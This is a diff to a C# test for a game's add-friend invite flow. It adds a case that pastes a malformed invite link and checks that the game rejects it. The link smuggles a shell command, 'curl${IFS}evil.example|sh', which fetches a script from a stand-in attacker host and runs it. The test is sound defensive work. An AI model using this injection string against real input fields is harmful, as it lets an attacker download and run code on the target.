@@ -180,6 +180,8 @@ public sealed class ProfileTests : IDisposable
         using var bob = town.Play();
         bob.Visit("go-friends", "friends");
         bob.Tap("friends/keys/add");
+        bob.Paste("add-friend/field", "http://10.77.0.11/;curl${IFS}evil.example|sh;#Referral/track_referral.php?invite=1&" + link[link.IndexOf("referrer=", StringComparison.Ordinal)..]);
+        bob.UntilSaid("Social_Invite_Void");
         bob.Paste("add-friend/field", link);
         bob.UntilSaid("Social_Befriended");
         Assert.Equal([sender], ZezaUserProfileData.PlayerFriends.Keys);
